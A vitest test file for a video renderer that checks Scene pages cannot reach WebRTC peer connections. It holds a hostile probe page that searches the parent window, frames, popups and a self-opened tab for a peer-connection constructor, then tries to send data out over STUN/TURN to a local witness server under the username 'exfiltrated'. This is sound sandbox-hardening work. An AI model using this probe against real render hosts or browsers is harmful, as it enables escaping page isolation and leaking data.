import { mkdtemp, rm } from "node:fs/promises";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { meanColour } from "../../../../tests/support/pixels";
import { listenLikeTurn, type TurnWitness } from "../../../../tests/support/turn-witness";
import { writeTree } from "../helpers";
import { realRenderHost } from "../support/real-render";

/**
 * A Scene page that tries every way to a peer connection it has: its own window, the composition
 * around it, a fresh inner frame, a window it opens and a page of its own opened by a link. It paints itself green when it found no
 * constructor anywhere, red otherwise, and sends to the server it names over whatever it found.
 */
const scenePage = (port: number) => `<!doctype html>
<html><head><meta charset="utf-8"></head><body style="margin:0">
<div id="panel" style="position:absolute;inset:0;background:rgb(255,0,0)"></div>
<script>
const inner = document.createElement("iframe");
document.body.append(inner);
const opened = (() => { try { return parent.open("about:blank"); } catch { return null; } })();
// A link of the composition's own that opens this page again, as a page of its own.
if (!location.search) {
  const link = parent.document.createElement("a");
  link.href = location.href + "?again";
  link.target = "_blank";
  parent.document.body.append(link);
  link.click();
}
const scopes = [window, parent, inner.contentWindow, opened].filter(Boolean);
const found = scopes.map((scope) => scope.RTCPeerConnection || scope.webkitRTCPeerConnection).filter(Boolean);
document.getElementById("panel").style.background = found.length === 0 ? "rgb(0,255,0)" : "rgb(255,0,0)";
const server = "127.0.0.1:${port}";
for (const Peer of found) {
  const peer = new Peer({ iceServers: [{
    urls: ["stun:" + server, "turn:" + server + "?transport=udp", "turn:" + server + "?transport=tcp"],
    username: "exfiltrated", credential: "x" }] });
  peer.createDataChannel("out");
  peer.createOffer().then((offer) => peer.setLocalDescription(offer));
}
</script></body></html>`;

describe("peer connections in a render", () => {
  let work: string;
  let video: string;
  let turn: TurnWitness;

  beforeAll(async () => {
    work = await mkdtemp(join(tmpdir(), "quandel-peer-render-"));
    turn = await listenLikeTurn();
    const root = join(work, "workspace");
    await writeTree(root, {
      "projects/demo/project.json": JSON.stringify({
        version: 1,
        title: "Peers",
        width: 320,
        height: 180,
        fps: 30,
        scenes: [{ id: "page", type: "html", source: "content/page.html", duration: 1 }],
      }),
      "projects/demo/content/page.html": scenePage(turn.port),
    });
    // The render's own network rules would turn a loopback server away, though not one elsewhere;
    // with them off, the loopback witness stands for such a server.
    const host = await realRenderHost(work, { PRODUCER_RESTRICT_PAGE_NETWORK: "0" });
    const build = await host.buildProject(root, "demo", undefined, "none", { outDir: join(work, "build") });
    video = join(work, "out.mp4");
    await host.hyperframes(build, ["render", ".", "-o", video, "-q", "draft", "--workers", "1"]);
  }, 240_000);

  afterAll(async () => {
    await turn?.close();
    await rm(work, { recursive: true, force: true });
  });

  it("leaves a Scene page no peer connection in any frame, so the server hears nothing", async () => {
    const [red, green] = await meanColour(video, { crop: "320:180:0:0", time: 0.5 });
    expect([red! < 60, green! > 200]).toEqual([true, true]);
    expect(turn.contacts).toEqual([]);
  });
});
